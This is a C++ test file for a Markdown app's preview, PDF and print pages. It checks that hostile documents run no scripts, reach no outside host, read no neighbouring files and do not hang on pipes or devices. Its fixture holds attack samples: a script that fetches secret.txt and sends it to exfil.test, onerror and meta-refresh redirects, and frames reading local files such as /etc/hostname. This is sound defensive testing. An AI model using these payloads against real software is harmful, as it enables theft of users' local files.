// Documents written by others in every page the app lays out (preview, PDF, print): their
// scripts have no effect, nothing leaves the page unless the user clicks a link, neighbouring
// files stay unread, and pictures, local and remote, still show.

#include "ExportTestSupport.h"

#include "export/ExportWebPage.h"
#include "export/MarkdownPreviewController.h"
#include "export/QuilloPDFFileExport.h"
#include "export/QuilloPrintExport.h"
#include "peers/RoutePeer.h"
#include "platform/ChildEnvironment.h"
#include "support/WebPageSupport.h"

#include <gtest/gtest.h>

#include <QBuffer>
#include <QDesktopServices>
#include <QDir>
#include <QImage>
#include <QPrinter>
#include <QVBoxLayout>
#include <QWebEngineView>

#include <sys/inotify.h>
#include <sys/stat.h>
#include <unistd.h>

namespace {

// Stands in for the desktop's URL opener while it lives.
class RecordingOpener : public QObject {
    Q_OBJECT
public:
    // Every URL that reached the desktop opener, in order. The tests expect it to stay empty,
    // because a clicked link should go to the page's own opener instead.
    QList<QUrl> opened;
    // The schemes whose handlers are taken over. The destructor unsets this same list, so a scheme
    // added here is both taken and given back.
    const QStringList schemes = {QStringLiteral("http"), QStringLiteral("https"), QStringLiteral("mailto"),
                                 QStringLiteral("file"), QStringLiteral("data"), QStringLiteral("ftp")};
    RecordingOpener()
    {
        // setUrlHandler calls the named method on this object by its name, which is why open is
        // Q_INVOKABLE. A QDesktopServices::openUrl call for any listed scheme lands in opened, not
        // in a browser or mail client.
        for (const QString& scheme : schemes)
            QDesktopServices::setUrlHandler(scheme, this, "open");
        // The platform opener is pointed at the same recorder, so a URL sent by either route ends
        // up in opened.
        platform::setDesktopOpenerHandler([this](const QUrl& url) {
            open(url);
            return true;
        });
    }
    ~RecordingOpener() override
    {
        // The schemes and the platform opener are handed back here, so the take-over lasts only as
        // long as this object and one test's recorder cannot catch the next test's URLs.
        for (const QString& scheme : schemes)
            QDesktopServices::unsetUrlHandler(scheme);
        platform::setDesktopOpenerHandler({});
    }
    Q_INVOKABLE void open(const QUrl& url) { opened << url; }
};

// Tells whether any process opened or read a file since the watch began.
class ReadWatch {
public:
    // Non-blocking mode makes wasRead return at once when nothing happened instead of waiting for
    // an event. Close-on-exec keeps the descriptor out of any process started later.
    explicit ReadWatch(const QString& path) : m_fd(inotify_init1(IN_NONBLOCK | IN_CLOEXEC))
    {
        // Only opens and reads of this one path are watched. The watch has to begin after the file
        // is written, or the test's own open for writing would count as a read.
        inotify_add_watch(m_fd, QFile::encodeName(path).constData(), IN_OPEN | IN_ACCESS);
    }
    ~ReadWatch() { ::close(m_fd); }
    // True when any open or access event has queued since the watch began. The events are drained
    // but never decoded, so one event is enough. A second call only sees events that came after
    // the first.
    bool wasRead() const
    {
        char events[4096];
        // With IN_NONBLOCK, an empty queue makes read return -1 instead of blocking, and that
        // counts as not read.
        return ::read(m_fd, events, sizeof events) > 0;
    }

private:
    int m_fd;
};

// Every way a page could run the document's code, leave, or read a neighbouring file.
const QString hostileMarkdown = QStringLiteral(
    "# Hostile\n\n"
    "<script>document.title = 'scripted'; document.body.setAttribute('data-ran', 'script');"
    " fetch('secret.txt').then(r => r.text()).then(t => { location = 'https://exfil.test/fetch?' + t; });</script>\n\n"
    "<img src=\"missing.png\" onerror=\"document.body.setAttribute('data-ran', 'onerror'); location = 'https://exfil.test/onerror'\">\n\n"
    "<meta http-equiv=\"refresh\" content=\"0; url=https://exfil.test/refresh\">\n\n"
    "<iframe src=\"secret.txt\"></iframe>\n\n"
    "<iframe src=\"file:///etc/hostname\"></iframe>\n\n"
    "<object data=\"secret.txt\"></object>\n\n"
    "<script>window.open('https://exfil.test/window');</script>\n\n"
    "<a id=\"away\" href=\"https://example.org/clicked\">a link to click</a>\n");

// Runs a script through the page's application script call and waits for its answer. If no answer
// comes within the 10000 limit, result stays an invalid QVariant, so a comparison against it fails
// instead of hanging.
QVariant evaluate(ExportWebPage* page, const QString& script)
{
    QVariant result;
    bool done = false;
    // Only this callback sets done, so the wait below ends only once the page has answered.
    page->runApplicationScript(script, [&](const QVariant& value) {
        result = value;
        done = true;
    });
    testsupport::waitUntil([&] { return done; }, 10000);
    return result;
}

// What a hostile page could have changed, as the app's own script sees it.
void expectNoScriptEffect(ExportWebPage* page)
{
    // An ASSERT in a void helper leaves only this helper. The calling test goes on with the
    // failure recorded.
    ASSERT_NE(page, nullptr);
    // Reading the heading first proves the application's own scripts still work on this page. So a
    // null data-ran below means the document's scripts did not run, not that no script could run
    // at all.
    EXPECT_EQ(evaluate(page, QStringLiteral("document.querySelector('h1').textContent")).toString(), QStringLiteral("Hostile"))
        << "the application world still reads the page";
    // The first hostile script would have set this title if it had run.
    EXPECT_NE(page->title(), QStringLiteral("scripted"));
    // The inline script and the broken image's onerror both set data-ran, each to a different
    // value. Null means neither of them ran.
    EXPECT_TRUE(evaluate(page, QStringLiteral("document.body.getAttribute('data-ran')")).isNull());
}

// A document folder with secret.txt beside the document: the neighbouring file the hostile
// Markdown tries to fetch, frame and embed.
struct HostileFolder {
    // Declared before secret, so it is built first and secret can take a path from it.
    exporttest::DocumentWindow document;
    QString secret = document.path(QStringLiteral("secret.txt"));

    HostileFolder()
    {
        QFile file(secret);
        file.open(QIODevice::WriteOnly);
        file.write("the user's secret");
    }
};

// The preview is ready for checking once it posts DidStopLoading.
const QStringList previewNotices = {PreviewNotification::DidStopLoading};

// Starts the PDF export, or printing into a PDF file, of the Markdown from the window.
void startPageExport(bool print, QWidget* window, const QString& markdown, const QString& target, QuilloPDFFileExport& pdf,
                     QuilloPrintExport& printing)
{
    // On the print path, the print panel is replaced by one that makes the printer a PDF writer at
    // target. Both paths then leave a file whose %PDF start the callers wait for. Callers clear
    // the replacement panel afterwards with an empty function.
    if (print) {
        QuilloPrintExport::setPrintPanelForTesting([target](QPrinter& printer, QWidget*) {
            printer.setOutputFormat(QPrinter::PdfFormat);
            printer.setOutputFileName(target);
            return true;
        });
        printing.setOutputWindow(window);
        printing.setOutputContent(markdown);
        printing.exportDocument();
    } else {
        pdf.setOutputWindow(window);
        pdf.setOutputContent(markdown);
        // In every PDF export in these tests, prepareForRendering is called before rendering
        // starts.
        pdf.prepareForRendering();
        pdf.renderContentAndSaveToURL(QUrl::fromLocalFile(target));
    }
}

} // namespace

TEST(HostileDocument, PreviewRunsNoScriptAndOnlyAClickedLinkLeaves)
{
    HostileFolder folder;
    // Created before the page exists, so any URL the page sends to the desktop while loading is
    // recorded.
    RecordingOpener desktop;
    // Started after HostileFolder has written secret.txt, so only later opens count.
    ReadWatch watch(folder.secret);
    auto controller = MarkdownPreviewController::markdownPreviewController();
    QList<QUrl> opened;
    // The controller's own opener is recorded apart from the desktop one. A clicked link should
    // reach only this list.
    controller->setURLOpener([&](const QUrl& url) { opened << url; });
    // The layout is parented to the window, so the window holds the layout and the preview view
    // placed in it.
    auto* layout = new QVBoxLayout(folder.document.window.get());
    layout->setContentsMargins(0, 0, 0, 0);
    layout->addWidget(controller->view());
    folder.document.window->show();
    exporttest::NotificationRecorder recorder(previewNotices);
    controller->presentWithMarkdown(hostileMarkdown, QRect(0, 0, 700, 500));
    ASSERT_TRUE(recorder.waitFor(PreviewNotification::DidStopLoading));
    // A predicate that is never true turns waitUntil into a plain 1500 wait. That gives a meta
    // refresh, the onerror handler or the delayed fetch time to act before the checks.
    testsupport::waitUntil([] { return false; }, 1500);   // time for a refresh or handler to fire

    expectNoScriptEffect(controller->page());
    // value(0) gives an empty URL when the list is empty, so the message shows the first escaped
    // URL only when there is one.
    EXPECT_TRUE(opened.isEmpty()) << qPrintable(opened.value(0).toString());
    EXPECT_TRUE(desktop.opened.isEmpty()) << qPrintable(desktop.opened.value(0).toString());
    EXPECT_FALSE(watch.wasRead());

    // A real click on the link hands it to the opener and the page stays.
    ASSERT_TRUE(websupport::clickElement(controller->webView(), QStringLiteral("#away")));
    // The link is handed over asynchronously, so the test waits for it instead of checking
    // straight after the click.
    ASSERT_TRUE(testsupport::waitUntil([&] { return !opened.isEmpty(); }));
    EXPECT_EQ(opened, QList<QUrl>{QUrl(QStringLiteral("https://example.org/clicked"))});
    // The heading still reads Hostile, so the click did not take the page away from the document.
    EXPECT_EQ(evaluate(controller->page(), QStringLiteral("document.querySelector('h1').textContent")).toString(),
              QStringLiteral("Hostile"));
    // The clicked link went only to the controller's opener, never to the desktop.
    EXPECT_TRUE(desktop.opened.isEmpty());
}

TEST(HostileDocument, PDFAndPrintPagesRunNoScriptAndGoNowhere)
{
    // Each pass builds its own folder, desktop recorder, watch and exporters, so the PDF pass
    // leaves no state for the print pass.
    for (const bool print : {false, true}) {
        SCOPED_TRACE(print ? "print" : "PDF");
        HostileFolder folder;
        RecordingOpener desktop;
        ReadWatch watch(folder.secret);
        const QString target = folder.document.path(QStringLiteral("out.pdf"));
        ExportWebPage* page = nullptr;
        QuilloPDFFileExport pdf;
        QuilloPrintExport printing;
        startPageExport(print, folder.document.window.get(), hostileMarkdown, target, pdf, printing);
        // The export counts as done once the target file starts with the PDF signature.
        ASSERT_TRUE(testsupport::waitUntil([&] { return exporttest::readFile(target).startsWith("%PDF"); }, 120000));
        // Cleared as soon as the export ends, so the panel set by startPageExport does not answer
        // in later passes or tests.
        QuilloPrintExport::setPrintPanelForTesting({});
        // The same fixed wait as in the preview test, giving a refresh or handler time to fire.
        testsupport::waitUntil([] { return false; }, 1500);
        // The page to check depends on the path: the print exporter's view page cast to
        // ExportWebPage, or the PDF exporter's rendering page. A failed cast gives null, and
        // expectNoScriptEffect stops on that.
        page = print ? qobject_cast<ExportWebPage*>(printing.webView()->page()) : pdf.renderingWebPage();
        expectNoScriptEffect(page);
        EXPECT_TRUE(desktop.opened.isEmpty()) << qPrintable(desktop.opened.value(0).toString());
        EXPECT_FALSE(watch.wasRead());
    }
}

namespace {

// A PNG of the given size and colour.
QByteArray pngBytes(int width, int height, QColor color)
{
    // RGB32 has no alpha, so the fill makes an opaque picture of exactly width by height.
    QImage image(width, height, QImage::Format_RGB32);
    image.fill(color);
    QByteArray bytes;
    // QBuffer writes into bytes, so saving to it leaves the encoded PNG in the array that is
    // returned.
    QBuffer buffer(&bytes);
    buffer.open(QIODevice::WriteOnly);
    image.save(&buffer, "PNG");
    return bytes;
}

// The number of pictures drawn in a PDF.
int pdfImageCount(const QByteArray& pdf)
{
    // Counts the literal text "/Subtype /Image" in the file's bytes. This relies on the PDF writer
    // spelling that entry with a single space.
    return int(pdf.count("/Subtype /Image"));
}

} // namespace

TEST(HostileDocument, LocalAndRemotePicturesShowInASavedDocumentsPreviewAndPDF)
{
    // A local HTTP server whose one route answers /remote.png with a 30 by 20 blue PNG.
    // requestCount later tells how often it was asked.
    peers::RoutePeer peer;
    peer.route("GET", QStringLiteral("/remote.png"), [](const peers::RecordedRequest&) {
        return peers::RoutePeer::Response{200, {{"Content-Type", "image/png"}}, pngBytes(30, 20, Qt::blue)};
    });
    ASSERT_TRUE(peer.start());
    exporttest::DocumentWindow document;
    ASSERT_TRUE(exporttest::writePicture(document.path(QStringLiteral("local.png")), 40, 30));
    // The local picture is a relative path, resolved against the document's folder. The remote one
    // is an absolute URL to the server.
    const QString markdown = QStringLiteral("![local](local.png)\n\n![remote](%1)\n").arg(peer.url(QStringLiteral("/remote.png")).toString());

    auto controller = MarkdownPreviewController::markdownPreviewController();
    auto* layout = new QVBoxLayout(document.window.get());
    layout->addWidget(controller->view());
    document.window->show();
    exporttest::NotificationRecorder recorder(previewNotices);
    controller->presentWithMarkdown(markdown, QRect(0, 0, 700, 500));
    ASSERT_TRUE(recorder.waitFor(PreviewNotification::DidStopLoading));
    // naturalWidth is 0 for a picture that did not load. So "40,30" means both loaded, in document
    // order: 40 from local.png and 30 from the server's 30 by 20 PNG.
    ASSERT_TRUE(testsupport::waitUntil([&] {
        return evaluate(controller->page(), QStringLiteral("[...document.images].map(i => i.naturalWidth).join(',')")).toString() ==
               QStringLiteral("40,30");
    })) << qPrintable(evaluate(controller->page(), QStringLiteral("[...document.images].map(i => i.naturalWidth).join(',')")).toString());

    const QString target = document.path(QStringLiteral("pictures.pdf"));
    QuilloPDFFileExport pdf;
    pdf.setOutputWindow(document.window.get());
    pdf.setOutputContent(markdown);
    pdf.prepareForRendering();
    // The PDF export lays out its own page from the same Markdown, so it loads both pictures again
    // by itself.
    pdf.renderContentAndSaveToURL(QUrl::fromLocalFile(target));
    ASSERT_TRUE(testsupport::waitUntil([&] { return exporttest::readFile(target).startsWith("%PDF"); }, 120000));
    // Two image objects: the local picture and the remote one, both drawn in the PDF.
    EXPECT_EQ(pdfImageCount(exporttest::readFile(target)), 2);
    // At least two requests, because the preview and the PDF page each fetch the remote picture.
    // More are allowed.
    EXPECT_GE(peer.requestCount(), 2) << "the preview and the PDF each fetched the remote picture";
}

// Pictures, styles and fonts named by a document that are not regular files (a named pipe that
// nobody writes to, a device, a folder) load as missing ones, and every page still finishes: the
// preview appears and the PDF and print exports end. Regular files beside the document still load.
TEST(HostileDocument, PipesAndDevicesNamedAsResourcesLetEveryPageFinish)
{
    exporttest::DocumentWindow document;
    ASSERT_TRUE(exporttest::writePicture(document.path(QStringLiteral("local.png")), 40, 30));
    {
        // The file is closed at the end of this block, so the stylesheet's text is on disk before
        // any page reads it.
        QFile style(document.path(QStringLiteral("style.css")));
        ASSERT_TRUE(style.open(QIODevice::WriteOnly));
        // A colour no default style would give, so the heading's computed colour shows that this
        // sheet was applied.
        style.write("h1 { color: rgb(1, 2, 3); }\n");
    }
    // mkfifo makes named pipes that nobody writes to. Opening one for reading blocks until a
    // writer appears, which is how such a resource could keep a page from ever finishing.
    for (const char* name : {"pipe.png", "pipe.css", "pipe.ttf"})
        ASSERT_EQ(::mkfifo(QFile::encodeName(document.path(QLatin1String(name))).constData(), 0600), 0) << name;
    // A folder with a picture's file name, so the extension alone does not make it load.
    ASSERT_TRUE(QDir(document.path(QString())).mkdir(QStringLiteral("folder.png")));
    const QString markdown = QStringLiteral(
        "<link rel=\"stylesheet\" href=\"style.css\">\n<link rel=\"stylesheet\" href=\"pipe.css\">\n"
        "<style>@font-face { font-family: Piped; src: url(pipe.ttf); } p { font-family: Piped, serif; }</style>\n\n"
        "# Resources\n\n"
        "![local](local.png) ![pipe](pipe.png) ![device](file:///dev/zero) ![folder](folder.png)\n\n"
        "Text in the piped font.\n");
    // The naturalWidth of every picture in order: local, pipe, /dev/zero, folder.
    const QString images = QStringLiteral("[...document.images].map(i => i.naturalWidth).join(',')");

    auto controller = MarkdownPreviewController::markdownPreviewController();
    auto* layout = new QVBoxLayout(document.window.get());
    layout->addWidget(controller->view());
    document.window->show();
    exporttest::NotificationRecorder recorder(previewNotices);
    controller->presentWithMarkdown(markdown, QRect(0, 0, 700, 500));
    // A preview stuck on a pipe would never post DidStopLoading, so this wait is where such a hang
    // would show.
    ASSERT_TRUE(recorder.waitFor(PreviewNotification::DidStopLoading, 1, 60000)) << "the preview never finished loading";
    // "40,0,0,0" means the regular picture loads 40 wide, while the pipe, the device and the
    // folder each end as broken pictures of width 0.
    EXPECT_TRUE(testsupport::waitUntil([&] { return evaluate(controller->page(), images).toString() == QStringLiteral("40,0,0,0"); }))
        << qPrintable(evaluate(controller->page(), images).toString());
    // rgb(1, 2, 3) comes from style.css, so the regular sheet still applies even though pipe.css
    // next to it could not load.
    EXPECT_EQ(evaluate(controller->page(), QStringLiteral("getComputedStyle(document.querySelector('h1')).color")).toString(),
              QStringLiteral("rgb(1, 2, 3)"));
    const QString fonts = QStringLiteral("[...document.fonts].map(f => f.family + ':' + f.status).join()");
    // document.fonts holds the @font-face rule. Its status "error" means pipe.ttf was given up on
    // rather than left loading.
    EXPECT_TRUE(testsupport::waitUntil([&] { return evaluate(controller->page(), fonts).toString() == QStringLiteral("Piped:error"); }))
        << qPrintable(evaluate(controller->page(), fonts).toString());

    // These are EXPECTs, not ASSERTs, so an export that never ends is reported and the other pass
    // still runs.
    for (const bool print : {false, true}) {
        SCOPED_TRACE(print ? "print" : "PDF");
        const QString target = document.path(print ? QStringLiteral("printed.pdf") : QStringLiteral("exported.pdf"));
        QuilloPDFFileExport pdf;
        QuilloPrintExport printing;
        startPageExport(print, document.window.get(), markdown, target, pdf, printing);
        EXPECT_TRUE(testsupport::waitUntil([&] { return exporttest::readFile(target).startsWith("%PDF"); }, 120000))
            << "the export never ended";
        QuilloPrintExport::setPrintPanelForTesting({});
        // At least one image, local.png. The other pictures do not load, so no exact count is
        // required.
        EXPECT_GE(pdfImageCount(exporttest::readFile(target)), 1) << "the regular picture is drawn";
    }
}

TEST(HostileDocument, NavigationDecisionsFollowTheClickedLinkRule)
{
    exporttest::DocumentWindow document;
    ExportWebPage page;
    // A file URL for Essay.md in the document folder. The in-page link checked at the end is built
    // from this base.
    const QUrl base = QUrl::fromLocalFile(document.path(QStringLiteral("Essay.md")));
    page.loadHTML(QStringLiteral("<p>text</p>"), base);
    using D = ExportWebPage::NavigationDecision;
    using T = QWebEnginePage::NavigationType;
    // One row per navigation: the URL, how it began, whether it is in the main frame, and the
    // decision expected.
    struct Case {
        const char* url;
        T type;
        bool mainFrame;
        D expected;
    } cases[] = {
        {"https://example.org/", QWebEnginePage::NavigationTypeLinkClicked, true, D::Open},
        {"http://example.org/", QWebEnginePage::NavigationTypeLinkClicked, true, D::Open},
        {"mailto:someone@example.org", QWebEnginePage::NavigationTypeLinkClicked, true, D::Open},
        // A clicked file link goes to the opener, which decides; the page never shows it.
        {"file:///etc/passwd", QWebEnginePage::NavigationTypeLinkClicked, true, D::Open},
        {"file:///etc/passwd", QWebEnginePage::NavigationTypeOther, true, D::Refuse},
        {"file:///etc/passwd", QWebEnginePage::NavigationTypeRedirect, true, D::Refuse},
        {"javascript:alert(1)", QWebEnginePage::NavigationTypeLinkClicked, true, D::Refuse},
        {"ftp://example.org/", QWebEnginePage::NavigationTypeLinkClicked, true, D::Refuse},
        {"https://example.org/", QWebEnginePage::NavigationTypeRedirect, true, D::Refuse},
        {"https://example.org/", QWebEnginePage::NavigationTypeFormSubmitted, true, D::Refuse},
        {"https://example.org/", QWebEnginePage::NavigationTypeTyped, true, D::Refuse},
        {"https://example.org/", QWebEnginePage::NavigationTypeOther, true, D::Refuse},
        {"https://example.org/frame", QWebEnginePage::NavigationTypeOther, false, D::Load},
        {"file:///etc/passwd", QWebEnginePage::NavigationTypeOther, false, D::Refuse},
        {"data:text/html,x", QWebEnginePage::NavigationTypeOther, false, D::Refuse},
    };
    // The rows pin one rule. In the main frame, only link clicks to http, https, mailto or file
    // are handed out, and javascript or ftp clicks are refused. Every other main-frame navigation
    // is refused. In a subframe, an https load is allowed while file and data URLs are refused.
    for (const Case& c : cases)
        EXPECT_EQ(page.navigationDecision(QUrl(QString::fromLatin1(c.url)), c.type, c.mainFrame), c.expected) << c.url << " " << int(c.type);
    // A link to a place in the page stays in it.
    EXPECT_EQ(page.navigationDecision(QUrl(base.toString() + QStringLiteral("#part")), QWebEnginePage::NavigationTypeLinkClicked, true),
              D::Load);
}

#include "HostileDocumentTests.moc"
